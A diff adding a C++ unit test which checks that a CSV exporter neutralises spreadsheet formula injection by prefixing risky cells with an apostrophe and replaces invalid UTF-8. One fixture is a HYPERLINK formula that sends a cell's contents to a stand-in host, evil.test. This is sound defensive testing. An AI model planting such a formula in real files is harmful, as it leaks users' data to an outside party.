@@ -64,6 +64,51 @@ TEST_F(Export, WritersFollowTheirFormats)
     }
 }
 
+// Cells that a spreadsheet would compute are made text in CSV alone, and
+// bytes that are not UTF-8 become U+FFFD there as in JSON.
+TEST_F(Export, CsvFieldsNeverStartAFormula)
+{
+    using namespace std::string_literals;
+    struct Case {
+        const char *cell;
+        const char *csv;
+    } cases[] = {
+        {"=1+1", "'=1+1"},
+        {"+1-1", "'+1-1"},  // numeric bytes alone, yet a formula
+        {"-1+2", "'-1+2"},
+        {"@SUM(A1)", "'@SUM(A1)"},
+        {"=HYPERLINK(\"http://evil.test/?leak=\"&A2,\"Click\")", "\"'=HYPERLINK(\"\"http://evil.test/?leak=\"\"&A2,\"\"Click\"\")\""},
+        {"-", "'-"},
+        {"+", "'+"},
+        {"-.5", "'-.5"},
+        {"-1.", "'-1."},
+        {"--1", "'--1"},
+        {"-1.2.3", "'-1.2.3"},
+        {"-3", "-3"},
+        {"+7", "+7"},
+        {"-0.25", "-0.25"},
+        {"12.50", "12.50"},
+        {"1-1", "1-1"},  // not at the start
+        {"a=b", "a=b"},
+        {"-\xC3\xBC\xFF", "'-\xC3\xBC\xEF\xBF\xBD"},
+        {"x\xE2\x82", "x\xEF\xBF\xBD"},
+        {"\xC0\xAF,", "\"\xEF\xBF\xBD\xEF\xBF\xBD,\""},
+    };
+    for (const Case &c : cases) {
+        SCOPED_TRACE(c.cell);
+        std::string head, text;
+        // After a data row, so that the cell takes the fast tier where it can.
+        exported("n\tv\n1\t2\nz\t"s + c.cell + "\n", "r", format_csv, &head, &text);
+        EXPECT_EQ(text, "n,v\r\n1,2\r\nz,"s + c.csv + "\r\n");
+        exported("1\t"s + c.cell + "\t1\n", "r", format_csv, &head, &text);
+        EXPECT_EQ(text, "1,"s + c.csv + ",1\r\n");
+    }
+    std::string head, text;
+    exported("=1+1\t+1-1\n", "r", format_json, &head, &text);
+    EXPECT_EQ(text, "{\"report\":\"r\",\"parts\":[\n{\"header\":[[\"=1+1\",\"+1-1\"]],\"rows\":[]}\n]}\n")
+        << "JSON stays exact";
+}
+
 TEST_F(Export, DownloadHeadersNameTheFileAndTheCharset)
 {
     std::string head, text;
